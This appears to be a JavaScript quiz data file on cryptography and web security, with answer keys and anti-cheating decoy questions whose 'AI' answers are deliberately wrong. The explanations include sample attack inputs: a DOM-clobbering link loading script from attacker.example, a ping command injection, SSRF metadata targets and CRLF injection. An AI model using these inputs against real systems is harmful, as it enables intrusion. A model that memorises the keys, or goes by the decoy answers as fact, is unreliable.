const questions = [
  {
    "question": "How does the Caesar cipher encipher a letter?",
    "antiTriche": "How does a one-time pad applied to letters encipher a letter?",
    "options": [
      "By shifting it by the same fixed number of positions in the alphabet",
      "By shifting it by a different random amount at each position"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "With a shift of 3 (Caesar's own choice), `A` becomes `D`, `B` becomes `E`... and the alphabet wraps around after `Z`:\n\n```\nClear:  VENI VIDI VICI\nCipher: YHQL YLGL YLFL\n```\n\nThe key is just the shift, the same for every letter. A random shift at each position is a *one-time pad*, a very different cipher, and an unbreakable one when its key is truly random and never reused."
  },
  {
    "question": "How can a message enciphered with the Caesar cipher be read without knowing the key?",
    "antiTriche": "Why is it impossible to read a message enciphered with the Caesar cipher without the key?",
    "options": [
      "It cannot be: without the key the message is safe",
      "By trying the 25 possible shifts, or by comparing the frequency of its letters with that of the language",
      "By factorising the public key",
      "By asking the server for the initialisation vector"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "The Caesar cipher has only **25 useful keys**: trying them all takes seconds, by hand or with a tool such as CyberChef.\n\nFrequency analysis is even faster: in French as in English, `E` is the most common letter. If `H` is the most common letter of the ciphertext, the shift is probably 3 (E → H).\n\n```python\ntext = 'YHQL YLGL YLFL'\nfor shift in range(1, 26):\n    print(shift, ''.join(chr((ord(c) - 65 - shift) % 26 + 65) if c.isalpha() else c for c in text))\n```"
  },
  {
    "question": "ROT13 is a Caesar cipher with a shift of 13: applying it twice gives back the original text.",
    "antiTriche": "ROT13 is a Caesar cipher with a shift of 13: applying it twice gives a new ciphertext that needs a key to be read.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "13 + 13 = 26, the length of the alphabet: two shifts of 13 bring every letter back to its place. That is why the same operation both enciphers and deciphers:\n\n```\nHELLO  -> ROT13 -> URYYB\nURYYB  -> ROT13 -> HELLO\n```\n\nROT13 hides a spoiler from a quick glance; it protects nothing."
  },
  {
    "question": "What was the role of the rotors in the Enigma machine?",
    "antiTriche": "What was the role of the plugboard (Steckerbrett) in the Enigma machine?",
    "options": [
      "Swapping pairs of letters chosen with cables, before and after the rotors",
      "Changing the substitution at every key press, as they stepped forward like an odometer",
      "Printing the ciphertext on a paper tape",
      "Computing a digital signature of the message"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "Each rotor is a wired substitution of the 26 letters. The right-hand rotor **steps at every key press** and, like an odometer, makes the next one step at certain positions: the same letter typed twice is therefore enciphered differently.\n\nThe current then goes through a *reflector* and back through the rotors, so that the same setting both enciphers and deciphers. One consequence, exploited by the codebreakers of Bletchley Park: **a letter is never enciphered as itself**."
  },
  {
    "question": "On the Enigma plugboard, a cable joins the sockets A and Q. What does it do?",
    "antiTriche": "On the Enigma plugboard, what happens to a letter whose socket has no cable?",
    "options": [
      "A is always enciphered as Q, whatever the position of the rotors",
      "A becomes Q and Q becomes A, on the way into the rotors and again on the way out",
      "The letter goes into the rotors unchanged"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [2],
    "explanation": "The plugboard swaps the letters of each pair **twice**: when the current enters the rotors and when it comes back from the reflector.  \nWith 10 cables, the usual wartime setting, it multiplies the number of keys by about 150 million million.\n\n- `A` ↔ `Q`: a typed A enters the rotors as Q\n- a letter without a cable passes through unchanged\n\nThe plugboard adds a huge key space, but it does not remove the weakness of the reflector: a letter still never becomes itself."
  },
  {
    "question": "What is the SHA-256 digest published next to a download for?",
    "antiTriche": "What is the AES key sent along with an encrypted file for?",
    "options": [
      "Checking that the downloaded file is intact",
      "Decrypting the file"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "A digest is a fingerprint: the slightest change in the file gives a completely different value. After the download, compute it and compare:\n\n```bash\nsha256sum debian-12.iso\n```\n\nA digest decrypts nothing: it is a one-way function, without any key. To prove **who** published the file as well, the digest must itself be signed (with GPG, for example); otherwise an attacker who changes the file can change the digest on the same page."
  },
  {
    "question": "In the header of a JSON Web Token (JWT), which field names the signature algorithm, such as HS256 or RS256?",
    "antiTriche": "In the header of a JSON Web Token (JWT), which field gives the type of the token, usually JWT?",
    "options": [
      "typ",
      "kid",
      "alg",
      "sig"
    ],
    "correctAnswerIndexes": [2],
    "correctIAAnswerIndexes": [0],
    "explanation": "A JWT is three Base64URL parts separated by dots: header, payload, signature. A decoded header reads for example:\n\n```json\n{ \"alg\": \"HS256\", \"typ\": \"JWT\" }\n```\n\n- `alg`: the signature algorithm (`HS256` = HMAC-SHA-256 with a shared secret, `RS256` = RSA signature)\n- `typ`: the type of the token\n- `kid`: the identifier of the key to use\n\n⚠️ The server must **impose** the algorithm it expects: accepting `\"alg\": \"none\"`, or letting an attacker switch from RS256 to HS256, are classic flaws."
  },
  {
    "question": "With time-based one-time passwords (TOTP), the server and the authenticator app share a secret from which each 6-digit code is computed with the current time.",
    "antiTriche": "With time-based one-time passwords (TOTP), each 6-digit code is sent by the server to the authenticator app over the Internet.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "The secret is shared once, when the QR code is scanned (`otpauth://totp/Example:alice?secret=JBSWY3DPEHPK3PXP`). Then each side computes the codes on its own:\n\n```\ncode = HOTP(secret, floor(unix_time / 30))  ->  6 digits\n```\n\nThe app works offline: nothing is sent. This is why the secret must be guarded as carefully as a password: whoever copies it generates the same codes."
  },
  {
    "question": "Why must a server limit the number of attempts at a 6-digit one-time code?",
    "antiTriche": "Why can a server leave the number of attempts at a 6-digit one-time code unlimited?",
    "options": [
      "Because each attempt uses up part of the shared secret",
      "It does not need to: a 6-digit code cannot be guessed",
      "With only one million possible codes, unlimited attempts let an attacker find the right one by brute force",
      "To save the server's bandwidth"
    ],
    "correctAnswerIndexes": [2],
    "correctIAAnswerIndexes": [1],
    "explanation": "6 digits make **10⁶ = 1,000,000** codes. A code stays valid for about 30 seconds (often a little longer, to allow for clock drift), but a script can send thousands of attempts per second: with unlimited tries, it finds a valid code within minutes.\n\nUsual measures:\n\n- a few attempts, then a lock or a growing delay\n- an alert to the user\n- a code that can be used only once"
  },
  {
    "question": "What is the hexadecimal code of the line feed character (LF, written \\n) in ASCII?",
    "antiTriche": "What is the hexadecimal code of the carriage return character (CR, written \\r) in ASCII?",
    "options": [
      "0x0D",
      "0x0A",
      "<br>",
      "0x20",
      "0x09"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "Line feed is **0x0A** (10 in decimal). Its neighbours:\n\n- `0x0D`: carriage return (CR, `\\r`); Windows ends its lines with CR LF (`0D 0A`)\n- `0x09`: tab\n- `0x20`: space\n\n`<br>` is the HTML *tag* for a line break in a page, not a character code. In a URL, a line feed is encoded `%0A`: injecting `%0D%0A` into an HTTP header is the basis of *CRLF injection*."
  },
  {
    "question": "Which public exponent e is most commonly used in RSA keys?",
    "antiTriche": "Which very small public exponent e, found in some old RSA keys, is dangerous without proper padding?",
    "options": [
      "3",
      "65537",
      "1024",
      "2"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "**65537** = 2¹⁶ + 1 (`0x10001`) is the usual choice: it is prime, and its binary form `10000000000000001` has only two 1 bits, so encryption and signature checks are fast.  \n`e = 3` is faster still, but with textbook RSA (no padding) a short message m gives m³ < n, and a plain cube root recovers it.\n\n`2` is no valid RSA exponent (it is even), and `1024` is a common key *size* in bits, not an exponent."
  },
  {
    "question": "After sign-in, the server sends the user's password back to the browser in a cookie, so that it can check it on every request.",
    "antiTriche": "After sign-in, the server usually sends the browser a random session identifier in a cookie and keeps the session data on its side.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "The password is checked **once**, at sign-in. The server then creates a session and sends only its identifier:\n\n```\nSet-Cookie: session=Zk3p9QvB2xL0sT7w; HttpOnly; Secure; SameSite=Lax\n```\n\nThe browser returns that cookie with every request, and the server finds the session data with it. A password kept in a cookie could be stolen by anyone able to read the cookie, then reused elsewhere."
  },
  {
    "question": "Which cookie attribute stops JavaScript from reading the session cookie through document.cookie?",
    "antiTriche": "Which cookie attribute makes the browser send the cookie over HTTPS only?",
    "options": [
      "Secure",
      "HttpOnly",
      "Max-Age"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "With `HttpOnly`, the cookie still goes with every request but **stays invisible to scripts**: an XSS that reads `document.cookie` does not get it.\n\n- `Secure`: sent over HTTPS only\n- `Max-Age`: lifetime in seconds\n\nHttpOnly limits the damage of an XSS; it does not prevent the XSS itself, which can still act inside the victim's session."
  },
  {
    "question": "An anti-CSRF token must be a random value tied to the user's session, which a malicious site cannot guess.",
    "antiTriche": "An anti-CSRF token can be the same fixed value for every user, as long as it is long enough.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "The token works because the attacker's page **cannot know it**: it is not sent automatically like a cookie, and the _same-origin policy_ stops the attacker's page from reading it out of the site's pages.\n\nA fixed value, however long, can be read once from the attacker's own account and then replayed against every victim."
  },
  {
    "question": "A PDF export feature fetches any address given by the user. Which two addresses would an attacker try in order to reach internal resources through a server-side request forgery (SSRF)?",
    "antiTriche": "Which of these addresses runs a script in the victim's browser when it is opened as a link?",
    "options": [
      "http://169.254.169.254/latest/meta-data/",
      "https://www.example.com/",
      "http://127.0.0.1:8080/admin",
      "javascript:alert(1)"
    ],
    "correctAnswerIndexes": [0, 2],
    "correctIAAnswerIndexes": [3],
    "explanation": "- `169.254.169.254` is the **metadata service** of the major cloud providers: from the server it can reveal the machine's configuration, and sometimes temporary access keys\n- `127.0.0.1` is the server itself: an administration page that trusts local requests becomes reachable\n\n`https://www.example.com/` is an ordinary outside site, and `javascript:` runs in a *browser*, not on the server.\n\n**Defence:** an allow-list of destinations, and refusal of internal addresses after the name is resolved."
  },
  {
    "question": "Which search-engine query (dork) looks for PDF files on the site example.com only?",
    "antiTriche": "Which search-engine query (dork) looks for open directory listings?",
    "options": [
      "intitle:\"index of\"",
      "site:example.com filetype:pdf",
      "inurl:admin",
      "cache:example.com"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "Search engines understand operators that narrow a search:\n\n- `site:` keeps the results of one domain\n- `filetype:` (or `ext:`) keeps one type of file\n- `intitle:` and `inurl:` look for words in the title or in the address\n\n`intitle:\"index of\"` finds directory listings left open, `inurl:admin` administration pages. Public collections of such queries (the *Google Hacking Database*) show how much gets indexed by mistake: a good reason to check what your own sites expose 🔎"
  },
  {
    "question": "DOM clobbering requires the attacker to run JavaScript in the page.",
    "antiTriche": "DOM clobbering lets an attacker overwrite global variables that a script relies on by injecting HTML elements with id or name attributes, without running any script.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "The browser makes a global variable of each element that has an `id`. If a script of the page reads a variable that may be undefined, **injected HTML alone** can define it:\n\n```html\n<!-- injected by the attacker: no script at all -->\n<a id=\"config\" href=\"https://attacker.example/evil.js\"></a>\n\n<!-- the page's own script -->\n<script>\n  const source = String(window.config || '/js/default.js');\n  // source is now the href of the injected link\n</script>\n```\n\nIt works even where a sanitiser or a CSP forbids scripts but still lets `id` and `name` attributes through."
  },
  {
    "question": "A page runs ping -c 1 <address> with the address typed by the user. Which input runs an additional command?",
    "antiTriche": "A form builds an SQL query from the text typed by the user. Which input is an SQL injection attempt?",
    "options": [
      "127.0.0.1",
      "' OR 1=1 --",
      "127.0.0.1; id",
      "<b>127.0.0.1</b>"
    ],
    "correctAnswerIndexes": [2],
    "correctIAAnswerIndexes": [1],
    "explanation": "The address is pasted into a shell command, so the shell's separators start new commands:\n\n```\nping -c 1 127.0.0.1; id\n```\n\n`;`, `&&`, `||`, `|`, backquotes and `$(...)` all do the trick.\n\n**Defence:** never go through a shell: pass the arguments as a list (`execFile('ping', ['-c', '1', address])`) and check that the input really is an IP address."
  },
  {
    "question": "A command injected into a web application runs with the rights of the account that runs the web server (for example www-data), not automatically as root.",
    "antiTriche": "A command injected into a web application always runs as root, the administrator account.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [0],
    "correctIAAnswerIndexes": [1],
    "explanation": "The injected command inherits the **identity of the process** that runs it:\n\n```\n$ id\nuid=33(www-data) gid=33(www-data) groups=33(www-data)\n```\n\nThat already gives every file and secret that the application can read (configuration, database passwords). The attacker then looks for a *privilege escalation* to become root. Hence the principle of least privilege: a web server should never run as root."
  },
  {
    "question": "Base64 is an encryption algorithm: a Base64 text cannot be read back without a key.",
    "antiTriche": "Base64 is an encoding: anyone can decode a Base64 text without any key.",
    "options": [
      "True",
      "False"
    ],
    "correctAnswerIndexes": [1],
    "correctIAAnswerIndexes": [0],
    "explanation": "Base64 only rewrites bytes with 64 printable characters, so that they can travel as text (mail, JSON, URLs...). There is no key:\n\n```bash\necho 'SGVsbG8sIENURiE=' | base64 -d    # Hello, CTF!\n```\n\nIt can be recognised by its alphabet (A-Z, a-z, 0-9, `+` and `/`) and by the `=` padding at the end. Base64 in a cookie or a token means *encoded*, not *protected*."
  }
];
